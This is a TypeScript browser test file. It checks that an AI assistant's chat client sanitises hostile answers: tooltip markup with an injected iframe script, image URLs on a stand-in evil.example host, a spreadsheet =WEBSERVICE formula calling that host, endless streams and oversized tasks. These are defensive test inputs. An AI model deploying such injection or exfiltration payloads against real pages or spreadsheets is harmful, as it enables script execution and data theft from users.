/*
 * Feeds the client prepared answers and reminders that are hostile, endless or huge, and checks
 * what its pages show and which addresses they request. In the first two tests, a prepared event
 * stream replaces the service's reply to a question, and the list of outside requests must still
 * be empty after each answer. The last test sends its long text through a reminder and through an
 * altered copy of a real task.
 */
import type { Page } from 'playwright-core'
import { expect } from 'vitest'
import { test } from './harness'
import type { Client } from './harness'

const MARKUP = '<b>值</b><iframe srcdoc="<script>parent.document.title = 1</script>"></iframe>'
/**
 * In ECharts' HTML mode, the formatter's string becomes part of the page, so a tooltip that got
 * through would leave an iframe to be counted.
 */
const tooltip = { trigger: 'axis', renderMode: 'html', formatter: MARKUP }
const PICTURE = 'file://evil.example/share/a.png'
const axes = { xAxis: { type: 'category', data: ['一', '二', '三'] }, yAxis: { type: 'value' } }
const series = [{ type: 'bar', data: [3, 4, 5] }]
const plain = { ...axes, series }

/**
 * The blank line ends a server-sent event. `JSON.stringify` writes a line break as `\n`, which
 * keeps the data on the single line that `data:` covers.
 */
const event = (name: string, data: unknown) => `event: ${name}\ndata: ${JSON.stringify(data)}\n\n`
const chart = (title: string, option: object) =>
  event('block', { kind: 'chart', ref: 'K-1', title, chart: { option } })

/** Records a page's requests to addresses outside the folder of the client's pages. */
function watchRequests(page: Page) {
  const own = new URL('.', page.url()).href
  const requests: string[] = []
  const record = (url: string) => {
    if (!/^(data|blob):/.test(url) && !url.startsWith(own)) requests.push(url)
  }
  // Failed requests count too, as one to an unreachable host was still attempted.
  page.on('requestfinished', (request) => record(request.url()))
  page.on('requestfailed', (request) => {
    // Requests that the content security policy has blocked were never sent.
    if (request.failure()?.errorText !== 'csp') record(request.url())
  })
  // The listeners go on adding to this same array, so the caller sees later requests without
  // asking again.
  return requests
}

async function openAssistant(client: Client) {
  await client.login('顾明岩')
  const main = await client.openScreen('assistant/thread')
  // The page must already show one of the client's own addresses here, because the folder to
  // compare with is worked out once.
  const requests = watchRequests(main)
  /**
   * Asks a question that the service answers with `body`, runs `check`, and reopens the screen.
   * Fails if the page has requested anything from another site.
   */
  async function showAnswer(body: string, check: () => Promise<unknown>) {
    const headers = { 'Content-Type': 'text/event-stream' }
    // The reply covers one request, so it has to be set anew for each question, before Enter sends
    // it.
    await client.service.fault({ path: '/api/ai/v2/chat', headers, body, times: 1 })
    await main.getByRole('button', { name: '新建对话' }).click()
    const box = main.getByRole('textbox', { name: '问题' })
    await box.fill('这周怎么样')
    await box.press('Enter')
    await check()
    await client.openScreen('plans/schedule')
    await client.openScreen('assistant/thread')
    // Comes after the screen has been reopened, so that requests made while showing the stored
    // conversation count as well. The list is never emptied between answers.
    expect(requests).toEqual([])
  }
  return { main, showAnswer }
}

test('charts in an AI answer run no scripts and load no external images', async ({ client }) => {
  const { main, showAnswer } = await openAssistant(client)
  // Each option puts the tooltip or the picture in a different part of the chart's settings. The
  // key is the chart's title, by which the test finds it again.
  for (const [title, option] of Object.entries({
    底子: { ...plain, baseOption: { ...plain, tooltip } },
    条件: { ...plain, media: [{ option: { tooltip } }] },
    时间: { ...plain, timeline: { data: ['一'] }, options: [{ tooltip }] },
    图标: { ...axes, series: [{ type: 'line', data: [3, 4, 5], symbol: `image://${PICTURE}` }] },
    柱子: { ...plain, color: [{ image: PICTURE }] },
    背景: { ...plain, backgroundColor: { image: PICTURE } },
  }))
    await showAnswer(chart(title, option) + event('done', {}), async () => {
      const place = main.getByRole('img', { name: title })
      const canvas = place.locator('canvas')
      const drawn = () => canvas.evaluate((each: HTMLCanvasElement) => each.toDataURL())
      await canvas.hover()
      // The arrow key must change the drawing, which proves that the chart is drawn and reacts.
      // Without this, a blank chart would also pass the iframe count. `toDataURL` would throw if
      // an image from another origin had been drawn on the canvas.
      const before = await drawn()
      await place.press('ArrowRight')
      await expect.poll(drawn).not.toBe(before)
      expect(await place.locator('iframe').count()).toBe(0)
    })
  // Blocked images are missing from the recorded requests, so the policy's warning is what shows
  // that they were refused.
  await client.expectWarning(/evil\.example.*"img-src data:"/)

  // A bar series without axes can't be drawn, so a message has to take the chart's place.
  await showAnswer(chart('没有轴', { series }) + event('done', {}), () =>
    main.getByText('这张图画不出来').waitFor(),
  )
})

test('in AI answers, copied tables escape formulas, endless text is cut off, and tracebacks are hidden', async ({
  client,
}) => {
  const { main, showAnswer } = await openAssistant(client)
  // Sends copied text to the page's title, where the test can read it.
  await main.evaluate(() => {
    navigator.clipboard.writeText = (text) => {
      document.title = text
      return Promise.resolve()
    }
  })
  const rows = [['=WEBSERVICE("http://evil.example")', '-5']]
  const table = { kind: 'table', ref: 'T-1', title: '客户', columns: ['客户', '变化'], rows }
  await showAnswer(event('block', table) + event('done', {}), async () => {
    await main.getByRole('button', { name: '复制表格' }).click()
    // Reading `document.title` collapses whitespace, so the cells appear one space apart. The
    // formula gains an apostrophe, while the number -5 stays as it is.
    await expect.poll(() => main.title()).toContain(`'=WEBSERVICE("http://evil.example") -5`)
  })

  // Each event carries 40 characters, so the stream has 400,000 in all and no closing `done`
  // event.
  await showAnswer(event('delta', { text: '没完没了'.repeat(10) }).repeat(10_000), () =>
    main.getByText('回答内容异常，已断开').first().waitFor(),
  )

  const detail = 'Traceback (most recent call last):\n  File "/srv/oa/db.py"'
  await showAnswer(event('error', { detail }), () =>
    main.getByText('这次提问没有成功，请稍后再试').first().waitFor(),
  )
})

test('a reminder and a task with a million characters are shown shortened, with a note', async ({
  client,
}) => {
  await client.login('程小溪')
  const main = await client.openScreen('plans/schedule')
  // Puts a Latin font first: only then are long texts in Chinese and English slow to lay out.
  await main.addStyleTag({ content: ':root { --font: "DejaVu Sans", sans-serif !important }' })
  // 13 characters repeated 80,000 times make 1,040,000.
  const long = '没有尽头 endless '.repeat(80_000)
  const cutNote = main.getByText('太长了，只显示前')

  await client.service.remind({ person: 'operator', title: `看看 ${long}`, body: long })
  await client.openScreen('messages/received')
  await main.locator('[id^=msg-]').filter({ hasText: '没有尽头' }).click()
  await cutNote.first().waitFor()

  const id = await main.evaluate(async () => {
    const params = { scope: 'mine', status: 'in_progress', single_only: true }
    const { data } = await mv.api({ method: 'GET', path: '/api/plan/todo', params })
    return (data as { items: { id: number }[] }).items[0]?.id
  })
  const path = `/api/plan/todo/${String(id)}`
  // Fetches the real task before the fault replaces this address's reply, so that the altered copy
  // keeps the other fields. Its detail holds the long text twice, over two million characters.
  const { data } = await main.evaluate((path) => mv.api({ method: 'GET', path }), path)
  const body = { ...(data as object), title: long, detail: `${long}\n看到：${long}` }
  await client.service.fault({ path, method: 'GET', body })
  await main.evaluate((path) => mv.openLink(path), path)
  await main.getByRole('heading', { name: '没有尽头' }).getByText('太长了').waitFor()
  await client.openScreen('plans/schedule')
})
